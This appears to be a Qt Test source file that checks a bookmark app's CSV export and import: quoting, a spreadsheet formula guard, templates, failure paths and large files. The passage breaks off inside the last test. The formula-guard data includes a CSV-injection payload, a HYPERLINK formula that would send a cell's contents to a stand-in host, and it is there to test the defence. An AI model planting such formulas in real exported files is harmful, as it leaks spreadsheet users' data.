/*
 * Checks how bookmark records are turned into CSV text and back, from single cells up to whole
 * files. Values go through the cell writer and reader first, then through the export text, and at
 * last through the asynchronous service calls that write, share or pick a file. The file tests put
 * a FakePlatform on the stack before they use the shared CsvService instance, and steer it through
 * the fake's documents directory, file picker and share sheet. Import results are compared as one
 * text per record, with number, URL, title, description, category, tags and a favourite mark
 * joined by bars.
 */
#include "csv/csv_format.h"
#include "csv/csv_service.h"
#include "fake_platform.h"
#include "file_size_limit.h"
#include "reference_fields.h"

#include <QCoro/QCoroTask>
#include <QDir>
#include <QFile>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QtTest>
#include <cstring>
#include <sys/mount.h>

using namespace Qt::StringLiterals;

namespace {

// The macro must be a string literal, since it is joined to "/csv/" at compile time. The closing
// slash lets tests append a bare file name.
const QString kDataDir = QStringLiteral(NOOKMARK_TEST_DATA "/csv/");

// The fields an import carries, as one comparable text per reference.
// The rows as the reader splits UTF-8 bytes, for comparing with its split of the same text.
QList<QStringList> readUtf8(const QByteArray &bytes)
{
    QList<QStringList> rows;
    // The cells arrive as views of bytes, so they are turned into strings inside the callback
    // instead of being kept.
    CsvFormat::forEachRow(QByteArrayView(bytes), [&rows](const QList<QByteArrayView> &cells) {
        QStringList row;
        for (const QByteArrayView cell : cells)
            row.append(QString::fromUtf8(cell));
        rows.append(row);
    });
    return rows;
}

QByteArray readAll(const QString &path)
{
    QFile file(path);
    // A file that cannot be opened reads as empty, so a comparison with non-empty expected bytes
    // fails without a separate check.
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

bool writeAll(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    // WriteOnly truncates, so whatever the file held before is gone. A short write counts as
    // failure.
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

QByteArray withBom(const QByteArray &utf8)
{
    // These three bytes are the UTF-8 byte-order mark, which exported files begin with.
    return QByteArray("\xEF\xBB\xBF") + utf8;
}

using Outcome = CsvService::ImportResult::Outcome;

// The records of a successful import; fails the test otherwise.
QList<Reference> importedOrFail(const CsvService::ImportResult &result)
{
    // The warning puts the outcome and line into the test log, because the caller's comparison
    // shows only differing lists.
    if (result.outcome != Outcome::Imported)
        qWarning("import ended in outcome %d (line %lld)", int(result.outcome), qint64(result.line));
    // On failure the result is one default record and not an empty list, so that a failed import
    // cannot pass for one that found no rows. The mismatch shows up in the caller's comparison;
    // nothing here stops the test.
    return result.outcome == Outcome::Imported ? result.references : QList<Reference> { Reference() };
}

// A tiny tmpfs mounted over a directory for as long as this lives.
class TinyTmpfs
{
public:
    // The path is kept as encoded bytes because both the mount and the unmount call need a C
    // string, the second one only in the destructor.
    explicit TinyTmpfs(const QString &at)
        : m_at(QFile::encodeName(at))
    {
        // Mounting usually needs privileges that a test run may lack, so failure is recorded for
        // the caller to query instead of ending the test. The size of 16k equals four of the
        // 4096-byte blocks that fill() writes, so filling it is quick.
        if (::mount("tmpfs", m_at.constData(), "tmpfs", 0, "size=16k") == 0)
            m_mounted = true;
        else
            m_error = QString::fromLocal8Bit(std::strerror(errno));
    }
    ~TinyTmpfs()
    {
        // Without this condition a failed mount would lead to unmounting something this object
        // does not own. MNT_DETACH takes the mount out of the directory tree at once, even if a
        // file on it is still open.
        if (m_mounted)
            ::umount2(m_at.constData(), MNT_DETACH);
    }
    // A copy would unmount the same directory a second time, so copying is ruled out.
    TinyTmpfs(const TinyTmpfs &) = delete;
    TinyTmpfs &operator=(const TinyTmpfs &) = delete;

    [[nodiscard]] bool mounted() const { return m_mounted; }
    [[nodiscard]] QString error() const { return m_error; }

private:
    QByteArray m_at;
    bool m_mounted = false;
    QString m_error;
};

// Fills the file system that holds dir until a write fails.
void fill(const QString &dir)
{
    // Unbuffered matters here: with a buffer, write() could report full blocks that have not
    // reached the file system yet, and the loop would not stop at the moment the space runs out.
    QFile filler(dir + u"/filler"_s);
    if (!filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered))
        return;
    const QByteArray block(4096, 'f');
    // A short count or -1 ends the loop. The file is left in place on return, so its blocks stay
    // taken.
    while (filler.write(block) == block.size()) { }
}

} // namespace

// Qt Test runs the private slots as tests. A slot whose name ends in _data fills a table, and the
// slot without that ending runs once per row and picks up the columns by name with QFETCH. The
// class has no fields, so no test hands data to another through it.
class TestCsvService : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    // A comma, a quote, a carriage return or a line feed brings on quoting; spaces at the ends do
    // not. A quote inside is doubled, so the lone quote becomes four: the outer pair around one
    // doubled quote.
    void writeQuotesOnlyWhereNeeded_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("written");
        QTest::addRow("plain") << u"plain text"_s << u"plain text"_s;
        QTest::addRow("spaces kept bare") << u"  padded "_s << u"  padded "_s;
        QTest::addRow("empty") << QString() << QString();
        QTest::addRow("comma") << u"a, b"_s << u"\"a, b\""_s;
        QTest::addRow("quotes doubled") << u"say \"hi\""_s << u"\"say \"\"hi\"\"\""_s;
        QTest::addRow("carriage return") << u"a\rb"_s << u"\"a\rb\""_s;
        QTest::addRow("line feed") << u"a\nb"_s << u"\"a\nb\""_s;
        QTest::addRow("lone quote") << u"\""_s << u"\"\"\"\""_s;
    }

    void writeQuotesOnlyWhereNeeded()
    {
        QFETCH(QString, value);
        QFETCH(QString, written);
        QString out;
        CsvFormat::appendField(out, value);
        QCOMPARE(out, written);
        // Reading the cell back between two neighbours shows that its quoting neither swallows the
        // next cell nor splits its own. The padded row also shows that this reader keeps outer
        // spaces; trimming happens later, in the import.
        QCOMPARE(CsvFormat::read(QString(u"x,"_s + out + u",y"_s)), (QList<QStringList> { { u"x"_s, value, u"y"_s } }));
    }

    // A text cell that a spreadsheet would run as a formula is written behind an apostrophe, and
    // reads back as it was.
    void formulaGuard_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("written");
        QTest::addRow("hyperlink formula") << u"=HYPERLINK(\"http://x.example/?\"&A1,\"x\")"_s
                                           << u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"x\"\")\""_s;
        QTest::addRow("plus") << u"+1"_s << u"'+1"_s;
        QTest::addRow("minus") << u"-1"_s << u"'-1"_s;
        QTest::addRow("at") << u"@SUM(A1)"_s << u"'@SUM(A1)"_s;
        QTest::addRow("tab") << u"\tx"_s << u"'\tx"_s;
        QTest::addRow("carriage return") << u"\rx"_s << u"\"'\rx\""_s;
        // A value that already looks guarded gets one more apostrophe. Otherwise '=x would be
        // written unchanged and lose its own apostrophe on reading; as ''=x it comes back as '=x
        // once a single one is removed.
        QTest::addRow("already marked") << u"'=x"_s << u"''=x"_s;
        QTest::addRow("marked twice") << u"''-x"_s << u"'''-x"_s;
        // Only a sign at the start, or after leading apostrophes, calls for the guard. A space or
        // line feed in front of the sign is enough to leave the value unguarded, and apostrophes
        // with no sign after them stay as they are.
        QTest::addRow("formula sign later") << u"a=b"_s << u"a=b"_s;
        QTest::addRow("space first") << u" =x"_s << u" =x"_s;
        QTest::addRow("line feed first") << u"\n=x"_s << u"\"\n=x\""_s;
        QTest::addRow("apostrophe text") << u"'plain"_s << u"'plain"_s;
        QTest::addRow("apostrophes only") << u"''"_s << u"''"_s;
        QTest::addRow("sign alone") << u"-"_s << u"'-"_s;
        QTest::addRow("empty") << QString() << QString();
    }

    void formulaGuard()
    {
        QFETCH(QString, value);
        QFETCH(QString, written);
        QString out;
        CsvFormat::appendTextField(out, value);
        QCOMPARE(out, written);
        // The extra cell makes sure there is a row with a first cell even when the value is empty.
        const QList<QStringList> rows = CsvFormat::read(QString(out + u",x"_s));
        QCOMPARE(rows.size(), 1);
        // A copy is taken because removeFormulaGuard changes the string in place.
        QString read = rows.first().first();
        CsvFormat::removeFormulaGuard(read);
        QCOMPARE(read, value);
    }

    void exportText()
    {
        // An empty library still gives the header row, without a line break after it. Row breaks
        // stand between rows only.
        QCOMPARE(CsvService::exportText({}), u"Sl,URL,Title,Description,Category,Tags,Favourite"_s);
        QCOMPARE(CsvService::fileBytes(CsvService::exportText({})),
            withBom("Sl,URL,Title,Description,Category,Tags,Favourite"));
        // The three records cover quoting, null fields with a negative number, and the formula
        // guard in all five text columns.
        const QList<Reference> library = {
            Reference(12, u"https://a.example/x"_s, u"Title, with \"quotes\""_s, u"line\r\nbreak"_s, u"News"_s,
                u"one, two"_s, true),
            Reference(-3, QString(), u" spaced "_s, QString(), u"Books"_s, u"solo"_s, false),
            Reference(4, u"=1"_s, u"+1"_s, u"-1"_s, u"@1"_s, u"-a, b"_s, false),
        };
        // The number -3 is written bare, while the text -1 becomes '-1: the guard applies to text
        // columns and not to Sl. In the last tags cell both rules meet, and the apostrophe goes
        // inside the quotes.
        QCOMPARE(CsvService::exportText(library),
            u"Sl,URL,Title,Description,Category,Tags,Favourite\r\n"
            "12,https://a.example/x,\"Title, with \"\"quotes\"\"\",\"line\r\nbreak\",News,\"one, two\",TRUE\r\n"
            "-3,, spaced ,,Books,solo,FALSE\r\n"
            "4,'=1,'+1,'-1,'@1,\"'-a, b\",FALSE"_s);
    }

    void exportFileName()
    {
        // Time parts are joined with hyphens, since a colon is not allowed in file names on some
        // systems. They are padded to two digits, and the 250 milliseconds are dropped.
        QCOMPARE(CsvService::exportFileName(QDateTime(QDate(2024, 5, 1), QTime(9, 3, 7, 250))),
            u"Nookmark_2024-05-01T09-03-07.csv"_s);
        QCOMPARE(CsvService::exportFileName(QDateTime(QDate(2024, 12, 31), QTime(23, 59, 59))),
            u"Nookmark_2024-12-31T23-59-59.csv"_s);
    }

    void exportWritesIntoDocuments()
    {
        FakePlatform platform;
        const QList<Reference> library
            = { Reference(1, u"https://a.example"_s, u"A"_s, u"d"_s, u"General"_s, {}, false) };
        // waitFor runs an event loop until the coroutine has finished, so the asynchronous call
        // can be tested in a plain slot.
        const CsvService::FileResult exported = QCoro::waitFor(CsvService::instance().exportToFile(library));
        QVERIFY2(exported.ok(), qPrintable(exported.failure));
        const QString *path = &exported.path;
        // The name carries the time of the export, so it can only be matched by shape. The leading
        // slash is part of the pattern because the directory is cut off in front of it below.
        static const QRegularExpression name(u"^/Nookmark_\\d{4}-\\d\\d-\\d\\dT\\d\\d-\\d\\d-\\d\\d\\.csv$"_s);
        QVERIFY2(path->startsWith(platform.documentsDirectory->directory()), qPrintable(*path));
        QVERIFY2(name.match(path->mid(platform.documentsDirectory->directory().size())).hasMatch(), qPrintable(*path));
        QCOMPARE(readAll(*path), CsvService::fileBytes(CsvService::exportText(library)));
    }

    void exportFailures()
    {
        FakePlatform platform;
        platform.documentsDirectory->available = false;
        // The list is built before the loop body starts, so all three calls have finished by the
        // first check. An empty library is enough, since the directory is missing whatever the
        // content.
        for (const CsvService::FileResult &failed : { QCoro::waitFor(CsvService::instance().exportToFile({})),
                 QCoro::waitFor(CsvService::instance().downloadTemplate()),
                 QCoro::waitFor(CsvService::instance().shareExport({})) }) {
            QVERIFY(!failed.ok());
            QCOMPARE(failed.failure, u"there is no documents directory"_s);
        }
        // A share that could not write its file must not open the sheet.
        QVERIFY(platform.shareSheet->calls.isEmpty());

        // A documents "directory" that is a file cannot be written into.
        FakePlatform blocked;
        const QString file = blocked.documentsDirectory->directory() + u"/file"_s;
        QVERIFY(writeAll(file, "x"));
        // From here on the documents path names a regular file, so opening anything beneath it
        // fails in the system and not in the service's own check for a directory.
        blocked.documentsDirectory->pointedAt = file;
        // The reason names the file and what the system said.
        for (const CsvService::FileResult &failed : { QCoro::waitFor(CsvService::instance().exportToFile({})),
                 QCoro::waitFor(CsvService::instance().downloadTemplate()) }) {
            QVERIFY(!failed.ok());
            // For the template, "/Nookmark_Template.csv" takes 22 characters, so a length beyond
            // 30 means that a reason follows the name.
            QVERIFY2(failed.failure.startsWith(file + u"/Nookmark_"_s) && failed.failure.size() > file.size() + 30,
                qPrintable(failed.failure));
        }
    }

    // A full disk fails the export and the template, leaves no partial file and keeps the earlier
    // template. Small files are where it matters: their bytes only reach the disk at the final flush.
    void fullDiskIsAFailure_data()
    {
        QTest::addColumn<bool>("tmpfs"); // else a file size limit
        QTest::addRow("full tmpfs") << true;
        QTest::addRow("file size limit") << false;
    }

    void fullDiskIsAFailure()
    {
        QFETCH(bool, tmpfs);
        FakePlatform platform;
        QTemporaryDir dir;
        QVERIFY(dir.isValid());
        // Declared after dir and therefore destroyed before it: the file system is unmounted
        // first, and the temporary directory can then be removed. On the other row it stays empty.
        std::optional<TinyTmpfs> mount;
        if (tmpfs) {
            mount.emplace(dir.path());
            if (!mount->mounted())
                QSKIP(qPrintable(
                    u"cannot mount a tmpfs here (%1); the file size limit row covers this"_s.arg(mount->error())));
        }
        platform.documentsDirectory->pointedAt = dir.path();
        const QByteArray earlier = "an earlier template";
        // This has to come after the mount, which would hide a file written earlier, and before
        // the space is used up or limited, when it could no longer be written in full.
        QVERIFY(writeAll(dir.filePath(u"Nookmark_Template.csv"_s), earlier));
        const QList<Reference> library = { Reference(1, u"https://a.example"_s, u"A"_s, {}, u"General"_s, {}, false) };

        std::optional<FileSizeLimit> limit;
        if (tmpfs) {
            fill(dir.path());
        } else {
            // The limit is set this late so that it does not hit the setup above.
            limit.emplace(8);
            QVERIFY(limit->active());
        }
        // All three calls run while writing is still held back. Their results are checked after
        // the limit has been lifted.
        const CsvService::FileResult exported = QCoro::waitFor(CsvService::instance().exportToFile(library));
        const CsvService::FileResult templ = QCoro::waitFor(CsvService::instance().downloadTemplate());
        const CsvService::FileResult shared = QCoro::waitFor(CsvService::instance().shareExport(library));
        limit.reset();

        QVERIFY(!exported.ok());
        QVERIFY(!templ.ok());
        QVERIFY(!shared.ok());
        // The failure text starts with the full path, then a colon and the reason.
        QVERIFY2(templ.failure.startsWith(dir.filePath(u"Nookmark_Template.csv: "_s)), qPrintable(templ.failure));
        QVERIFY(platform.shareSheet->calls.isEmpty());
        // A failed download must leave the old template byte for byte as it was, so it may not be
        // truncated before the new content is safely written.
        QCOMPARE(readAll(dir.filePath(u"Nookmark_Template.csv"_s)), earlier);
        // Hidden files are listed too, so a temporary file with a leading dot would also be
        // noticed.
        QStringList left = QDir(dir.path()).entryList(QDir::Files | QDir::Hidden);
        // The filler exists on the tmpfs row only; on the other row this removes nothing.
        left.removeOne(u"filler"_s);
        QCOMPARE(left, QStringList { u"Nookmark_Template.csv"_s });
    }

    void shareHandsTheExportToTheSheet()
    {
        FakePlatform platform;
        const CsvService::FileResult shared = QCoro::waitFor(CsvService::instance().shareExport({}));
        // The two flags are separate: ok() tells that the file was written, shared that the sheet
        // took it.
        QVERIFY(shared.ok() && shared.shared);
        QCOMPARE(platform.shareSheet->calls.size(), 1);
        // Each recorded call is a pair of file path and accompanying text.
        const auto [path, text] = platform.shareSheet->calls.first();
        QCOMPARE(text, u"Nookmark Export"_s);
        QCOMPARE(readAll(path), withBom("Sl,URL,Title,Description,Category,Tags,Favourite"));

        // A refused share leaves a written file: the export is done, only not shown.
        platform.shareSheet->accept = false;
        const CsvService::FileResult refused = QCoro::waitFor(CsvService::instance().shareExport({}));
        QVERIFY(refused.ok() && !refused.shared);
        QCOMPARE(platform.shareSheet->calls.size(), 2);
        // The fake records the refused call as well, so the path it was offered can be compared
        // with the one returned.
        QCOMPARE(refused.path, platform.shareSheet->calls.last().first);
        QVERIFY(QFile::exists(refused.path));
    }

    void templateFile()
    {
        FakePlatform platform;
        // Unlike an export, the template has a fixed name, so a repeated download meets the file
        // from the time before and has to replace it.
        const QString expected = platform.documentsDirectory->directory() + u"/Nookmark_Template.csv"_s;
        QVERIFY(writeAll(
            expected, "an older template that is longer than the new one ......................................."));
        QCOMPARE(QCoro::waitFor(CsvService::instance().downloadTemplate()).path, expected);
        // Comparing the whole file shows that nothing of the old content is left and that no line
        // break follows the last row.
        QCOMPARE(readAll(expected),
            withBom("Sl,URL,Title,Description,Category,Tags,Favourite\r\n"
                    "1,https://youtu.be/aqz-KE-bpKQ,Sample YouTube Video,A brief description,Technology,"
                    "\"YouTube, Tutorial\",FALSE\r\n"
                    "2,https://www.example.com/article,Sample Article,An article description,News,"
                    "\"News, India\",TRUE"));
        // The template imports as its two sample rows.
        platform.filePicker->answer = expected;
        const auto imported = QCoro::waitFor(CsvService::instance().importFromFile());
        QCOMPARE(imported.outcome, Outcome::Imported);
        QCOMPARE(imported.references.size(), 2);
        // Tags stay one text; the comma in it does not split them on import.
        QCOMPARE(imported.references.at(1).tags(), u"News, India"_s);
        QVERIFY(imported.references.at(1).isFavourite());
    }

    void importThroughPicker()
    {
        FakePlatform platform;
        // No answer has been set on the picker yet, which the import reports as cancelled and not
        // as an error.
        QCOMPARE(QCoro::waitFor(CsvService::instance().importFromFile()).outcome, Outcome::Cancelled);
        QCOMPARE(platform.filePicker->extensions, QStringList { u"csv"_s });
        // An unreadable file says why, for the log.
        const QString missing = platform.documentsDirectory->directory() + u"/missing.csv"_s;
        platform.filePicker->answer = missing;
        const auto notThere = QCoro::waitFor(CsvService::instance().importFromFile());
        QCOMPARE(notThere.outcome, Outcome::Unreadable);
        // The colon and space take two characters, so more than four beyond the path means at
        // least three characters of reason.
        QVERIFY2(notThere.reason.startsWith(missing + u": "_s) && notThere.reason.size() > missing.size() + 4,
            qPrintable(notThere.reason));
        platform.filePicker->answer = kDataDir + u"latin1_encoded.csv"_s;
        const auto latin1 = QCoro::waitFor(CsvService::instance().importFromFile());
        QCOMPARE(latin1.outcome, Outcome::Unreadable);
        QCOMPARE(latin1.reason, kDataDir + u"latin1_encoded.csv: the file is not UTF-8 text"_s);

        // Files saved with LF or old Mac (CR) line endings import row by row.
        for (const QString &file : { u"lf_line_endings.csv"_s, u"cr_line_endings.csv"_s }) {
            platform.filePicker->answer = kDataDir + file;
            const auto split = QCoro::waitFor(CsvService::instance().importFromFile());
            // The texts come from csvFields. The second record shows the closing "-" of one that
            // is not a favourite.
            QCOMPARE(csvFields(importedOrFail(split)),
                (QStringList { u"1|https://a.example/1|First|One|News|x, y|fav"_s,
                    u"2|https://a.example/2|Second|Two|General|z|-"_s }));
        }

        platform.filePicker->answer = kDataDir + u"other_layout.csv"_s;
        const auto other = QCoro::waitFor(CsvService::instance().importFromFile());
        // The title 007 keeps its zeros, and the empty category is filled in as General.
        QCOMPARE(csvFields(importedOrFail(other)), QStringList { u"5|https://b.example/7|007||General||-"_s });

        // One quote left open would take every later row into one title: the file fails as a whole.
        platform.filePicker->answer = kDataDir + u"unclosed_quote.csv"_s;
        const auto unclosed = QCoro::waitFor(CsvService::instance().importFromFile());
        QCOMPARE(unclosed.outcome, Outcome::UnclosedQuote);
        // Lines count from 1 with the header included, and the one reported is where the open
        // quote starts.
        QCOMPARE(unclosed.line, 4);
        QVERIFY(unclosed.references.isEmpty());
    }

    void importRows_data()
    {
        QTest::addColumn<QString>("csv");
        // Two defaults recur in these texts: an empty category becomes General, and a row without
        // a usable number takes its position after the header.
        QTest::addColumn<QStringList>("expected");
        const QString header = u"Sl,URL,Title,Description,Category,Tags,Favourite\r\n"_s;

        // A file without any content is a successful import of nothing. The complaint about
        // unknown columns needs a header that has text or a first line that is blank.
        QTest::addRow("empty file") << QString() << QStringList();
        QTest::addRow("byte-order mark only") << u"\uFEFF"_s << QStringList();
        QTest::addRow("header only") << u"Sl,URL,Title"_s << QStringList();
        QTest::addRow("header and line break") << header << QStringList();
        QTest::addRow("final line break adds no row")
            << header + u"1,u,t,d,c,g,TRUE\r\n"_s << QStringList { u"1|u|t|d|c|g|fav"_s };
        QTest::addRow("lf endings, final lf")
            << u"url,title\nu1,t1\nu2,t2\n"_s << QStringList { u"1|u1|t1||General||-"_s, u"2|u2|t2||General||-"_s };
        QTest::addRow("mixed endings") << u"url,title\r\nu1,t1\nu2,t2"_s
                                       << QStringList { u"1|u1|t1||General||-"_s, u"2|u2|t2||General||-"_s };
        // Two carriage returns in a row are two line breaks with a blank row between them. That
        // row gives no record but is counted, so u2 gets number 3.
        QTest::addRow("cr endings, final cr")
            << u"url,title\ru1,t1\r\ru2,t2\r"_s << QStringList { u"1|u1|t1||General||-"_s, u"3|u2|t2||General||-"_s };
        // Breaks inside quotes belong to the value. The first title still loses its final \r\n,
        // because trimming treats line breaks as white space.
        QTest::addRow("cr and lf in quotes stay text")
            << u"url,title\ru1,\"a\rb\nc\r\n\"\ru2,\"x\"\"\ry\"\r"_s
            << QStringList { u"1|u1|a\rb\nc||General||-"_s, u"2|u2|x\"\ry||General||-"_s };
        QTest::addRow("quoted breaks and quotes kept") << header + u"1,u,\"a,\r\nb \"\"c\"\"\nd\",x,y,\"p, q\",true"_s
                                                       << QStringList { u"1|u|a,\r\nb \"c\"\nd|x|y|p, q|fav"_s };
        // Only Sl is read as a number, so 007 becomes 7 there and stays 007 as a title.
        QTest::addRow("numbers stay as written")
            << header + u"007,u,007,1.50,0x1F,1e2,FALSE"_s << QStringList { u"7|u|007|1.50|0x1F|1e2|-"_s };
        QTest::addRow("quoted number") << header + u"1,u,\"007\",,,,"_s << QStringList { u"1|u|007||General||-"_s };
        QTest::addRow("values trimmed") << header + u"  4 ,  u  , t ,  d , c ,  g , true "_s
                                        << QStringList { u"4|u|t|d|c|g|fav"_s };
        // The numbers 3.0, word, nothing and a value too large for 64 bits are all unusable, so
        // rows 1 to 4 use their positions. +8 and -2 are valid integers and are kept, sign
        // included.
        QTest::addRow("sl fallbacks use the row number")
            << header
                + u"3.0,u,a,,,,\r\nword,u,b,,,,\r\n,u,c,,,,\r\n99999999999999999999,u,d,,,,\r\n+8,u,e,,,,\r\n-2,u,f,,,,"_s
            << QStringList { u"1|u|a||General||-"_s, u"2|u|b||General||-"_s, u"3|u|c||General||-"_s,
                   u"4|u|d||General||-"_s, u"8|u|e||General||-"_s, u"-2|u|f||General||-"_s };
        // Rows 1 to 3 have neither URL nor title and are dropped, even the first with its
        // description and category. The fourth row falls back to its position, 4, and not to 1.
        QTest::addRow("skipped rows still count")
            << header + u",,,d,c,,TRUE\r\n\r\n,,,,,,\r\nx,u,t,,,,"_s << QStringList { u"4|u|t||General||-"_s };
        QTest::addRow("url without title, title without url")
            << header + u"1,u,,,,,\r\n2,,t,,,,"_s << QStringList { u"1|u|||General||-"_s, u"2||t||General||-"_s };
        // Only the word true counts, in any letter case. 1, yes and truex all leave the record
        // unmarked.
        QTest::addRow("favourite words") << u"url,favourite\r\na,TRUE\r\nb,True\r\nc,1\r\nd,yes\r\ne,\r\nf,truex"_s
                                         << QStringList { u"1|a|||General||fav"_s, u"2|b|||General||fav"_s,
                                                u"3|c|||General||-"_s, u"4|d|||General||-"_s, u"5|e|||General||-"_s,
                                                u"6|f|||General||-"_s };
        // Column names are matched without regard to case, outer spaces or order. Favorite is not
        // a known name, so its TRUE is ignored, and of the two URL columns the first wins: u and
        // not other.
        QTest::addRow("header case, spaces, order, extras")
            << u" TAGS ,Extra, uRl ,Favorite,title,URL\r\ng,x,u,TRUE,t,other"_s
            << QStringList { u"1|u|t||General|g|-"_s };
        // Cells missing at the end of a row count as empty, and cells beyond the header are
        // ignored.
        QTest::addRow("ragged rows") << header + u"1,u\r\n2,v,t,d,c,g,TRUE,extra,more"_s
                                     << QStringList { u"1|u|||General||-"_s, u"2|v|t|d|c|g|fav"_s };
        QTest::addRow("quote inside unquoted cell")
            << u"url,title\r\nu,say \"hi\" there"_s << QStringList { u"1|u|say \"hi\" there||General||-"_s };
        // Trimming has to come before the guard is removed: in '\tg the apostrophe shields the
        // tab, which would be lost if the guard went first. One apostrophe is taken off, so ''=x
        // gives '=x, while 'plain and a lone apostrophe have no sign behind them and stay.
        QTest::addRow("formula guard removed from text cells")
            << header + u"1,'=u,'+t,'-d,'@c,'\tg,TRUE\r\n2,u,\"'\r=1\",''=x,'plain,',FALSE"_s
            << QStringList { u"1|=u|+t|-d|@c|\tg|fav"_s, u"2|u|\r=1|'=x|'plain|'|-"_s };
        // The guard is not removed in these two columns. '-4 is therefore no number and gives way
        // to row number 1, and 'TRUE does not mark a favourite.
        QTest::addRow("sl and favourite are not text cells")
            << header + u"'-4,u,t,,,,'TRUE"_s << QStringList { u"1|u|t||General||-"_s };
        // The _s literal carries its length, so the embedded NUL characters do not cut the text
        // short.
        QTest::addRow("nul bytes are text") << u"url,title\r\nu\0,t\0"_s << QStringList { u"1|u\0|t\0||General||-"_s };
    }

    void importRows()
    {
        QFETCH(QString, csv);
        QFETCH(QStringList, expected);
        const CsvService::ImportResult result = CsvService::readReferences(csv.toUtf8());
        QCOMPARE(result.outcome, Outcome::Imported);
        const QList<Reference> &imported = result.references;
        QCOMPARE(csvFields(imported), expected);
        // Read after the import in spite of its name, so it is an upper bound: no record may have
        // a creation time later than this.
        const Timestamp before = Timestamp::now();
        QSet<QString> ids;
        for (const Reference &r : imported) {
            QCOMPARE(r.id().size(), 36);
            ids.insert(r.id());
            QVERIFY(r.createdAt().localMicroseconds() <= before.localMicroseconds());
        }
        // The set drops duplicates, so equal sizes mean that no two records share an id.
        QCOMPARE(ids.size(), imported.size());
    }

    void importFailures_data()
    {
        QTest::addColumn<QByteArray>("csv");
        QTest::addColumn<Outcome>("outcome");
        // The line is set for an unclosed quote only; the other failures leave it at 0.
        QTest::addColumn<int>("line");
        // The byte e9 opens a three-byte UTF-8 sequence that never continues. In the next row c3
        // lacks its second byte in the same way.
        QTest::addRow("not UTF-8") << QByteArray("url,title\r\nu,Caf\xe9") << Outcome::Unreadable << 0;
        QTest::addRow("cut-off UTF-8") << withBom("url,title\r\nu,\xc3") << Outcome::Unreadable << 0;
        QTest::addRow("quote open at the end")
            << QByteArray("url,title\r\nu,t\r\nu2,\"open,\r\nstill open\r\n") << Outcome::UnclosedQuote << 3;
        QTest::addRow("line breaks in earlier quotes count")
            << withBom("url,title\r\nu,\"a\r\nb\nc\"\r\nu,t\r\nu,\"open") << Outcome::UnclosedQuote << 6;
        QTest::addRow("cr endings count") << QByteArray("url,title\ru,t\r\ru,\"open") << Outcome::UnclosedQuote << 4;
        QTest::addRow("after doubled quotes")
            << QByteArray("url,title\nu,\"say \"\"hi\"\" and go on") << Outcome::UnclosedQuote << 2;
        QTest::addRow("in the header") << QByteArray("\"url,title\r\nu,t") << Outcome::UnclosedQuote << 1;
        QTest::addRow("lone quote") << QByteArray("\"") << Outcome::UnclosedQuote << 1;
        QTest::addRow("no known columns")
            << QByteArray("Name,Link,Favorite\r\nA,https://a.example,TRUE") << Outcome::NoKnownColumns << 0;
        QTest::addRow("no known columns, header only") << QByteArray("Name,Link") << Outcome::NoKnownColumns << 0;
        QTest::addRow("blank first line") << QByteArray("\r\nu,t\r\nurl,title\r\nu,t") << Outcome::NoKnownColumns << 0;
    }

    void importFailures()
    {
        QFETCH(QByteArray, csv);
        QFETCH(Outcome, outcome);
        QFETCH(int, line);
        const CsvService::ImportResult result = CsvService::readReferences(csv);
        QCOMPARE(result.outcome, outcome);
        QCOMPARE(result.line, line);
        QVERIFY(result.references.isEmpty());
    }

    // Whatever the input, the reader ends, splits UTF-8 bytes as it splits the same text, and what
    // it read writes back to text that reads the same.
    void readerSurvivesNoise()
    {
        // Separators, quotes and line feeds appear twice to make them more frequent. The é takes
        // two bytes in UTF-8, so byte and character positions differ, and no half of a surrogate
        // pair is included, so the encoded text is valid UTF-8.
        static const QString alphabet = u",,\"\"\r\n\n a\u00e9\u0000x"_s;
        // The fixed seed gives the same texts on every run, so a failure can be repeated.
        QRandomGenerator random(20240501);
        for (int round = 0; round < 3000; ++round) {
            QString text;
            const int length = random.bounded(0, 120);
            for (int i = 0; i < length; ++i)
                text.append(alphabet.at(random.bounded(alphabet.size())));
            const QList<QStringList> rows = CsvFormat::read(text);
            QCOMPARE(readUtf8(text.toUtf8()), rows); // bytes split as the text does
            for (const QStringList &row : rows)
                QVERIFY(!row.isEmpty());
            // A last row of one empty cell cannot survive the round trip: it is written as nothing
            // after the line break, and a final line break adds no row on reading. {a} followed by
            // {empty} would come back as {a} alone.
            if (!rows.isEmpty() && rows.last() != QStringList { QString() })
                QCOMPARE(CsvFormat::read(CsvFormat::write(rows)), rows);
            // An unclosed quote is found in bytes as in text, at the same line.
            qsizetype textUnclosed = CsvFormat::forEachRow(QStringView(text), [](const auto &) {});
            const CsvService::ImportResult imported = CsvService::readReferences(text.toUtf8());
            // This must hold although random headers hardly ever name a known column, so an open
            // quote takes precedence over the complaint about columns.
            QCOMPARE(imported.outcome == Outcome::UnclosedQuote, textUnclosed >= 0);
            if (textUnclosed >= 0)
                QCOMPARE(imported.line, CsvFormat::lineAt(QStringView(text), textUnclosed));
            QVERIFY(imported.outcome != Outcome::Unreadable);
        }
    }

    void largeFiles()
    {
        FakePlatform platform;
        const QString path = platform.documentsDirectory->directory() + u"/large.csv"_s;
        {
            // About 50 MB of rows, the last one left with an open quote.
            QFile file(path);
            QVERIFY(file.open(QIODevice::WriteOnly));
            file.write(withBom("Sl,URL,Title,Description,Category,Tags,Favourite\r\n"));
            const QByteArray filler(480, 'd');
            for (int i = 1; i <= 100000; ++i)
                file.write(QByteArray::number(i) + ",https://e.example/" + QByteArray::number(i) + ",T,\"" + filler
                    + "\",C,\"a, b\",TRUE\r\n");
            file.write("0,u,\"never closed");
        }
        // The file object went out of scope above, which flushed and closed it, so this is the
        // full size. A row has roughly 530 bytes, which makes about 53 MB for 100000 rows.
        QVERIFY(QFileInfo(path).size() > 50'000'000);
        platform.filePicker->answer = path;
        const auto imported = QCoro::waitFor(CsvService::instance().importFromFile());
        QCOMPARE(imported.outcome, Outcome::UnclosedQuote);
        QCOMPARE(imported.line, 100002);
        QVERIFY(imported.references.isEmpty());

        // Closed, every row imports.
        {
            QFile file(path);
            QVERIFY(file.open(QIODevice::Append));
            // A single quote at the very end completes the last cell, so the row that failed the
            // file before becomes record 100001.
            file.write("\"");
        }
